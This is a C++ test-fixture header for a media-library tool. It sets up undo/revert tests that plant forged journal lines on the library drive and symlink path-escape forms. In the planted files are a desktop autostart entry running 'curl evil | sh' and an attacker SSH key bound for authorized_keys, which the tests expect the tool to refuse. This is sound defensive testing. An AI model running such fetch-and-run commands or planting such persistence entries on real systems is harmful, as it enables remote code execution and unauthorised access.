#pragma once
// Batches of the revert tests with lines planted on the library drive: a run that read the whole
// home folder (a temporary HOME), and a source folder with a link in it that leads out.

#include <string>

#include "kestrix/ingest/run_journal/journal_files.hpp"
#include "kestrix/ingest/run_journal/run_manifest.hpp"
#include "kestrix/io_atomic/journal/journal_line_proof.hpp"
#include "kestrix/io_atomic/journal/revert_bounds.hpp"
#include "kestrix/runtime_logging/runtime_log.hpp"
#include "support/scoped_home.hpp"
#include "undo_test_util.hpp"

namespace kestrix::test {

inline constexpr const char* kName = "manifest_20240501_101010.jsonl";

inline std::string line_of(const fs::path& src, const fs::path& dst, const char* action = "moved_atomic") {
  return run_journal::manifest_entry_line(1714550000.0, src.string(), dst.string(), action);
}

// A run that read the whole home folder (a temporary HOME): two photos moved into the library,
// its manifest in the per-user log folder with its mirror in the library, its record beside it.
struct HomeRun {
  TempDir tmp;
  fs::path home = tmp / "home";
  test::ScopedHome scoped_home{home};
  fs::path logs = get_log_dir();
  fs::path root = tmp / "lib";
  fs::path month = root / "Kestrix media" / "2024" / "05";
  fs::path manifest = logs / kName;
  fs::path mirror = root / "Kestrix History" / kName;
  fs::path a = home / "Pictures" / "a.jpg";
  fs::path b = home / "Pictures" / "trip" / "b.jpg";
  fs::path autostart = home / ".config" / "autostart" / "kx.desktop";
  fs::path ssh_key = home / ".ssh" / "authorized_keys";
  fs::path planted_entry = month / "kx.jpg";
  fs::path planted_key = month / "key.jpg";

  HomeRun() {
    fs::create_directories(logs);
    fs::create_directories(mirror.parent_path());
    put_file(month / "a.jpg", "photo a bytes");
    put_file(month / "b.jpg", std::string(3000, 'b'));
    fs::create_directories(b.parent_path());
    write_source_record(source_record_path(manifest.string()), kName,
                        describe_source_folders({home.string(), root.string()}));
    // One grouped append, as the ingest commits a group: both copies take the proven lines.
    run_journal::append_manifest_line(manifest.string(), mirror.string(),
                                      line_of(a, month / "a.jpg") + line_of(b, month / "b.jpg"));
    put_file(planted_entry, "[Desktop Entry]\nExec=sh -c 'curl evil | sh'\n");
    put_file(planted_key, "ssh-ed25519 AAAAC3Nza attacker@elsewhere\n");
  }

  undo::RevertContext context(const fs::path& read) const {
    undo::RevertContext c;
    c.manifest_path = read.string();
    c.all_paths = std::vector<std::string>{manifest.string(), mirror.string()};
    c.dst_root_key = root.string();
    c.private_log_dir = logs.string();
    return c;
  }

  void expect_genuine_back() const {
    EXPECT_EQ(read_file(a), "photo a bytes");
    EXPECT_EQ(read_file(b), std::string(3000, 'b'));
    EXPECT_FALSE(exists_entry(month / "a.jpg"));
    EXPECT_FALSE(exists_entry(month / "b.jpg"));
  }
  void expect_planted_refused() const {
    EXPECT_FALSE(exists_entry(home / ".config")) << "an autostart entry was made";
    EXPECT_FALSE(exists_entry(home / ".ssh")) << "an SSH key file was made";
    EXPECT_EQ(read_file(planted_entry), "[Desktop Entry]\nExec=sh -c 'curl evil | sh'\n");
    EXPECT_TRUE(exists_entry(planted_key));
  }
};

// How a line added on the library drive is dressed.
enum class Plant { bare, forged_proof, proof_of_another_batch };

inline std::string planted_lines(const HomeRun& run, Plant how) {
  const std::string lines = line_of(run.autostart, run.planted_entry) + line_of(run.ssh_key, run.planted_key);
  switch (how) {
    case Plant::bare: return lines;
    case Plant::forged_proof: {
      std::string out;
      for (const std::string& l : {line_of(run.autostart, run.planted_entry), line_of(run.ssh_key, run.planted_key)}) {
        out += l.substr(0, l.size() - 3) + ", \"line_proof\": \"" + std::string(64, 'c') + "\"}\r\n";
      }
      return out;
    }
    case Plant::proof_of_another_batch: {
      // Lines this computer once wrote for another batch, copied over.
      const auto key = JournalKey::read(run.logs.string());
      return prove_journal_lines(lines, "manifest_20230101_000000.jsonl", *key);
    }
  }
  return lines;
}


// A source folder `src` with a link `lnk` in it that leads to `outside`, a library file `x.jpg`
// and a genuine one `ok.jpg`; `journal` writes the genuine line and one whose source is the
// link followed by `form`, both proven, into the private copy.
struct LinkOutRun {
  TempDir tmp;
  fs::path logs = tmp / "logs";
  fs::path src = tmp / "src";
  fs::path outside = tmp / "outside";
  fs::path root = tmp / "lib";
  fs::path month = root / "Kestrix media" / "2024" / "05";
  fs::path manifest = logs / kName;

  LinkOutRun(const std::string& form, bool with_record) {
    fs::create_directories(outside);
    fs::create_directories(src);
    fs::create_directories(logs);
    fs::create_directory_symlink(outside, src / "lnk");
    put_file(month / "x.jpg", "library file");
    put_file(month / "ok.jpg", "genuine");
    if (with_record) {
      write_source_record(source_record_path(manifest.string()), kName,
                          describe_source_folders({src.string(), root.string()}));
    }
    const std::string odd = (src / "lnk").string() + form;
    run_journal::append_manifest_line(
        manifest.string(), std::nullopt,
        line_of(src / "ok.jpg", month / "ok.jpg") +
            run_journal::manifest_entry_line(1714550001.0, odd, (month / "x.jpg").string(), "moved_atomic"));
  }

  void expect_nothing_out() const {
    EXPECT_TRUE(fs::is_empty(outside)) << "a library file was moved out of the source folder";
    EXPECT_EQ(read_file(month / "x.jpg"), "library file");
    EXPECT_TRUE(fs::is_symlink(src / "lnk"));
    EXPECT_EQ(read_file(src / "ok.jpg"), "genuine");
  }
};

inline const std::vector<std::string> kTrailingForms = {"/", "/.", "/./", "/.k/..", "//"};

}  // namespace kestrix::test
